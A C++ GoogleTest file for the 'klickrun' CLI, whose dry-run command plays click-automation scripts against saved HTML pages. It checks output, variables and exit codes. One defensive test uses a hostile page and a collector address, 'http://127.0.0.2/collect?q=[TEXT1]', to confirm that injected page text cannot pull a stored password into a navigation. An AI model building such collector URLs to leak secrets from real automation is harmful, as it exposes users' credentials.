/*
 * Tests the command-line tool, whose dry-run command plays a script against a saved HTML page. It
 * prints each navigation, click and variable label to the output stream, then the final variables.
 * Each test builds a fresh KlickrunCli with captured output and error streams and a decimal comma,
 * and checks the exit code. The code is 0 for a finished run, 1 when the run stops, stands still,
 * exceeds its tick bound or cannot read a file, and 2 for bad arguments.
 */
#include "klickrun/app/KlickrunCli.h"

#include "klickrun/script/ScriptFile.h"
#include "support/TempFolder.h"

#include <fstream>
#include <gtest/gtest.h>
#include <sstream>

namespace klickrun {
namespace {

class KlickrunCliTest : public ::testing::Test {
protected:
    testsupport::TempFolder folder;
    std::ostringstream out;
    std::ostringstream err;

    KlickrunCliTest() {
        std::ofstream(folder / "seite.html")
            << "<html><body><h1>Konto</h1><p>Kunde: <i>Max</i></p>"
               "<p>Kontostand: <b>1.234,56</b> EUR</p></body></html>";
    }
    std::string script(const std::vector<std::string>& lines) {
        ScriptFile::write(folder / "test.qks", lines);
        return (folder / "test.qks").string();
    }
    // Both streams are emptied first, so each call's output is checked on its own, as the loop
    // over several calls in the last test needs.
    int run(std::vector<std::string> args) {
        out.str("");
        err.str("");
        KlickrunCli cli(out, err, ',');
        return cli.run(std::move(args));
    }
    std::string page() const { return (folder / "seite.html").string(); }
};

TEST_F(KlickrunCliTest, DryRunExtractsFromTheSavedPage) {
    const std::string file =
        script({"https://bank.example/login", "SUCHETEXT1:Kunde", "<i>", "</i>",
                "SUCHEZAHL1:Kontostand", "<b>", "</b>", "0;[ZAHL2];20", "SETZAHL2=[ZAHL2]*2"});
    // The page content comes from --page while the login address is only logged; --set gives ZAHL2
    // the value 21 before the first line.
    ASSERT_EQ(run({"dry-run", file, "--page", page(), "--set", "ZAHL2=21"}), 0) << err.str();
    // With the decimal comma, "1.234,56" is read as 1234,56; the click's x is [ZAHL2], so 21, and
    // doubling then makes ZAHL2 42. A label line follows each search and the SETZAHL.
    EXPECT_EQ(out.str(), "navigate https://bank.example/login\n"
                         "label T1:Max  T2:  Z1:0  Z2:21\n"
                         "label Z1:1234,56  Z2:21\n"
                         "click 21,20\n"
                         "label Z1:1234,56  Z2:42\n"
                         "TEXT1=Max\n"
                         "TEXT2=\n"
                         "ZAHL1=1234,56\n"
                         "ZAHL2=42\n");
}

// The probe of a hostile page: its text "[TEXT2]" extracted into TEXT1 and
// sent on stays that text; the password reaches neither the navigation nor
// a label, only the variable list at the end.
TEST_F(KlickrunCliTest, PageTextNeverTurnsIntoThePassword) {
    std::ofstream(folder / "feindlich.html") << "<p>Kunde: <i>[TEXT2]</i></p>";
    const std::string file =
        script({"SUCHETEXT1:Kunde", "<i>", "</i>", "http://127.0.0.2/collect?q=[TEXT1]"});
    ASSERT_EQ(run({"dry-run", file, "--page", (folder / "feindlich.html").string(), "--set",
                   "TEXT2=geheim"}),
              0)
        << err.str();
    // The extracted "[TEXT2]" goes into the address as literal text and is not replaced again; the
    // label hides TEXT2 behind bullets, and only the final list shows its value.
    EXPECT_EQ(out.str(), "label T1:[TEXT2]  T2:••••••  Z1:0  Z2:0\n"
                         "navigate http://127.0.0.2/collect?q=[TEXT2]\n"
                         "TEXT1=[TEXT2]\n"
                         "TEXT2=geheim\n"
                         "ZAHL1=0\n"
                         "ZAHL2=0\n");
}

TEST_F(KlickrunCliTest, DecimalSeparatorIsAnOption) {
    const std::string file = script({"SETZAHL1=[ZAHL1]", "SETTEXT1=[ZAHL1]"});
    ASSERT_EQ(run({"dry-run", file, "--page", page(), "--decimal", ".", "--set", "ZAHL2=2.5"}), 0)
        << err.str();
    // With --decimal ".", the value 2.5 is read and printed back with a dot.
    EXPECT_NE(out.str().find("ZAHL2=2.5\n"), std::string::npos) << out.str();
}

TEST_F(KlickrunCliTest, SaysWhichLineIsNeverConsumed) {
    const std::string file = script({"SETTEXT1=a", "FROM:0,user,x", "SETTEXT1=b"});
    EXPECT_EQ(run({"dry-run", file, "--page", page()}), 1);
    // The run stands still on the FROM line, so it exits with 1, yet the earlier line's effect is
    // still printed.
    EXPECT_NE(err.str().find("\"FROM:0,user,x\" is never consumed"), std::string::npos)
        << err.str();
    EXPECT_NE(out.str().find("TEXT1=a\n"), std::string::npos) << out.str();
}

TEST_F(KlickrunCliTest, ErrorStopsTheRunAndNamesTheLine) {
    const std::string file = script({"SETZAHL1=1/0", "SETTEXT1=b"});
    EXPECT_EQ(run({"dry-run", file, "--page", page()}), 1);
    // The calculation error goes to the output with the rest of the run, and the stopping line
    // goes to the error stream.
    EXPECT_NE(out.str().find("error '1/0' cannot be calculated: division by zero."),
              std::string::npos)
        << out.str();
    EXPECT_NE(err.str().find("stopped at the line \"SETZAHL1=1/0\""), std::string::npos)
        << err.str();
}

TEST_F(KlickrunCliTest, EndlessScriptEndsAfterTheBound) {
    const std::string file = script({"WARTEZEIT:1000000"});
    // --max-ticks caps the endless wait at 50 ticks and the run exits with 1.
    EXPECT_EQ(run({"dry-run", file, "--page", page(), "--max-ticks", "50"}), 1);
    EXPECT_NE(err.str().find("did not end within 50 ticks"), std::string::npos);
}

TEST_F(KlickrunCliTest, BadArgumentsAreUsageErrors) {
    const std::string file = script({});
    // A missing --page, a two-character separator, an unknown variable, a value that is no number
    // and an unknown command are usage errors with code 2; a missing script is a run error with
    // code 1 and is named.
    EXPECT_EQ(run({"dry-run", file}), 2);
    EXPECT_EQ(run({"dry-run", file, "--page", page(), "--decimal", ",,"}), 2);
    EXPECT_EQ(run({"dry-run", file, "--page", page(), "--set", "ZAHL3=1"}), 2);
    EXPECT_EQ(run({"dry-run", file, "--page", page(), "--set", "ZAHL1=eins"}), 2);
    EXPECT_EQ(run({"frobnicate"}), 2);
    EXPECT_EQ(run({"dry-run", (folder / "fehlt.qks").string(), "--page", page()}), 1);
    EXPECT_NE(err.str().find("fehlt.qks"), std::string::npos);
}

// The file the run cannot read is named with the system's reason.
TEST_F(KlickrunCliTest, UnreadableScriptOrPageIsNamedWithTheReason) {
    std::filesystem::create_directory(folder / "ordner");
    const std::string folderName = (folder / "ordner").string();
    const std::string missing = (folder / "fehlt.html").string();
    const std::string file = script({"SETTEXT1=a"});
    const std::vector<std::pair<std::vector<std::string>, std::string>> calls = {
        {{"dry-run", folderName, "--page", page()},
         folderName + ": cannot read the file: Is a directory"},
        {{"dry-run", file, "--page", folderName},
         folderName + ": cannot read the file: Is a directory"},
        {{"dry-run", file, "--page", missing},
         missing + ": cannot open the file: No such file or directory"},
    };
    for (const auto& [call, message] : calls) {
        EXPECT_EQ(run(call), 1);
        // Each message is the program name, the path and the system's reason, and the output stays
        // empty.
        EXPECT_EQ(err.str(), "klickrun-cli: " + message + "\n");
        EXPECT_EQ(out.str(), "");
    }
}

} // namespace
} // namespace klickrun
